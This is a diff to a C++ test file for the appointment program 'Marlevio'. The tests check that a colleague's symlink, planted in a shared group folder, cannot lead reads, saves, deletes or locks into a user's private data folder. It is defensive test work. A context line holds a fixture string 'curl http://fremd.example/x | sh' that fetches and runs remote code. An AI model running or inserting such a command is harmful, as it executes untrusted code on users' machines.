@@ -20,10 +20,12 @@
 
 #include <fcntl.h>
 #include <functional>
+#include <string>
 #include <grp.h>
 #include <sys/stat.h>
 #include <sys/wait.h>
 #include <unistd.h>
+#include <vector>
 
 namespace {
 
@@ -149,7 +151,102 @@ protected:
   const QByteArray Line = "curl http://fremd.example/x | sh\n";
 };
 
+// What a user does with the appointments, each step on its own.
+struct TSharedFolderStep {
+  const char* What;
+  std::function<void()> Run;
+};
+
+const std::vector<TSharedFolderStep>& SharedFolderSteps()
+{
+  static const std::vector<TSharedFolderStep> steps{
+      {"the lock", [] { TDataFolderLock lock(TermFileName, TDataFolderLock::TAccess::Write); }},
+      {"a read", [] { (void)ReadTerms(); }},
+      {"a save in place",
+       [] {
+         TTermData t = Term(QStringLiteral("000001"));
+         t.Description = QStringLiteral("geändert");
+         StoreTerm(t);
+       }},
+      {"a new appointment", [] { StoreTerm(Term(QStringLiteral("000009"))); }},
+      {"a replacement",
+       [] { ReplaceTerm(QStringLiteral("000001"), Term(QStringLiteral("000001"), QStringLiteral("15.03.2016"))); }},
+      {"a series", [] { AppendTerms({Term(QStringLiteral("000007")), Term(QStringLiteral("000008"))}); }},
+      {"a delete", [] { DeleteTerm(QStringLiteral("000001")); }},
+  };
+  return steps;
+}
+
 } // namespace
+
+// The user's own link to the appointment file in a group folder's "share", which a
+// colleague renamed and replaced by a link to the user's private data folder (at the
+// program's fixed default); or the user's data folder "Daten" in a group folder, replaced
+// by such a link. No read, save, series, delete or lock reaches the private folder (no
+// lock file or redo record is left there either), and each step that fails names the
+// colleague's link.
+TEST_F(SharedFolder, AColleaguesLinkInAFoldersPlaceLeadsNoStepIntoThePrivateFolder)
+{
+  const struct {
+    const char* what;
+    bool dataFolderReplaced; // else a folder on the way to the linked file's target
+  } rows[] = {
+      {"a folder on the way to a linked file", false},
+      {"the data folder itself", true},
+  };
+  const QString privateFolder = TestHome() + QStringLiteral("/Documents/Marlevio/Daten/");
+  for (const auto& row : rows) {
+    SCOPED_TRACE(row.what);
+    QDir(privateFolder).removeRecursively();
+    FillSharedDataFolder(privateFolder);
+    QFile::remove(privateFolder + "Marlevio.lck");
+    const auto privateBefore = SharedFolderTree(privateFolder);
+
+    const QString group = SharedDir(QStringLiteral("Gruppe"), 02770);
+    const QString mine = TestHome() + QStringLiteral("/Documents/Marlevio/Eigen/");
+    QDir(mine).removeRecursively();
+    QString data = mine;
+    QByteArray replaced;
+    if (row.dataFolderReplaced) {
+      data = group + "Daten/";
+      FillSharedDataFolder(data);
+      replaced = QFile::encodeName(group + "Daten");
+    } else {
+      FillSharedDataFolder(mine);
+      const QString share = SharedDir(QStringLiteral("Gruppe/share"), 02770);
+      ASSERT_TRUE(QFile::rename(mine + "Marlevio.ter", share + "Marlevio.ter"));
+      ASSERT_TRUE(QFile::link(share + "Marlevio.ter", mine + "Marlevio.ter"));
+      replaced = QFile::encodeName(group + "share");
+    }
+    const QByteArray moved = replaced + ".alt";
+    const QByteArray to = QFile::encodeName(privateFolder);
+    ASSERT_TRUE(SharedFolderAsUser(User, [&] {
+      return ::rename(replaced.constData(), moved.constData()) == 0 && ::symlink(to.constData(), replaced.constData()) == 0;
+    }));
+
+    SetDataFolder(data);
+    for (const TSharedFolderStep& step : SharedFolderSteps()) {
+      SCOPED_TRACE(step.What);
+      QString message;
+      try {
+        step.Run();
+      } catch (const Exception& e) {
+        message = e.Message();
+      }
+      EXPECT_EQ(SharedFolderTree(privateFolder), privateBefore);
+      // The lock of a data folder of its own looks past a linked file it does not follow.
+      if (row.dataFolderReplaced || std::string(step.What) != "the lock") {
+        EXPECT_TRUE(message.contains(QStringLiteral("Ihr Pfad führt über die Verknüpfung %1, die ein anderer "
+                                                    "Benutzer (Nummer %2) angelegt hat.")
+                                         .arg(QFile::decodeName(replaced))
+                                         .arg(User.Uid)))
+            << message.toStdString();
+      }
+    }
+    QDir(group).removeRecursively();
+    QDir(mine).removeRecursively();
+  }
+}
 
 // A second user plants a link (a contact log's name, a fixed data file's name) to the
 // victim's file and a redo record that appends to it through the link, in a data folder
